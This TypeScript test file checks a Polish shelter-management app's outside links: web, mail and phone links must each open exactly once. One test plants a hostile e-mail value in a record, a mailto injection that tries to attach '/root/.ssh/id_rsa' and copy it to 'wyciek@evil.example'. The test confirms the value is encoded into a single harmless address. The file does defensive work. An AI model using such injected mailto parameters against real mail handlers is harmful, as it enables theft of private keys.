// The shelter view's outside links in the real window: each click hands its address to the system once,
// web addresses to the browser and the e-mail and phone addresses to the system's handler of their scheme;
// contacts typed into the public registration form reach the handler as an address and nothing more.
import { expect, it } from 'vitest';
import { pane } from './portalKit.ts';
import { lastOpenedId, pickModule, rows, sharedDesk } from './workspaceKit.ts';

const desk = sharedDesk();

it('every link of the shelter view opens once, mail and phone included', async () => {
  const { main, app } = desk;
  await pickModule(main, 'Schroniska');
  await rows(main).first().click();
  const links = pane(main).getByRole('region', { name: 'Odnośniki', exact: true }).getByRole('link');
  await expect.poll(() => links.count()).toBeGreaterThanOrEqual(4);

  const expected: string[] = [];
  for (const link of await links.all()) {
    const href = (await link.getAttribute('href'))!;
    await link.click();
    await app.waitForOpened((url) => url === href);
    expected.push(href);
  }
  const heading = pane(main).locator('.sh-meta a');
  for (const link of await heading.all()) {
    await link.click();
    expected.push((await link.getAttribute('href'))!);
  }
  expect(expected.filter((href) => /^(mailto|tel):/.test(href)).length).toBe(4);

  // A last address handed on after all the clicks; once it is there, a second opening of any click would be too.
  await main.evaluate(() => window.crm.openExternal('https://example.com/marker'));
  await app.waitForOpened((url) => url === 'https://example.com/marker');
  expect(app.opened().filter((url) => url !== 'https://example.com/marker').sort()).toEqual(expected.sort());
});

it('a hostile e-mail reaches the mail handler as one address, and a phone with a query draws no link', async () => {
  const { main, app, controls } = desk;
  await pickModule(main, 'Schroniska');
  await rows(main).first().click();
  const id = Number(lastOpenedId(controls, 'shelters'));
  controls.editRecord('shelters', id, { email: 'biuro?attach=/root/.ssh/id_rsa&cc=wyciek@evil.example&body=x@schronisko.pl', phone: '+48600100200?x=1' });
  await rows(main).nth(1).click();
  await rows(main).first().click();
  const links = pane(main).getByRole('region', { name: 'Odnośniki', exact: true });
  await links.getByRole('link', { name: 'Napisz e-mail' }).click();
  const encoded = 'mailto:biuro%3Fattach=/root/.ssh/id_rsa%26cc=wyciek@evil.example%26body=x@schronisko.pl';
  await app.waitForOpened((url) => url === encoded);
  expect(app.opened().filter((url) => url.includes('wyciek'))).toEqual([encoded]);
  await expect.poll(() => pane(main).getByText('+48600100200?x=1').count()).toBe(2);
  expect(await pane(main).locator('a[href^="tel:"]').count()).toBe(0);
  expect(await links.getByRole('link', { name: 'Zadzwoń' }).count()).toBe(0);
});
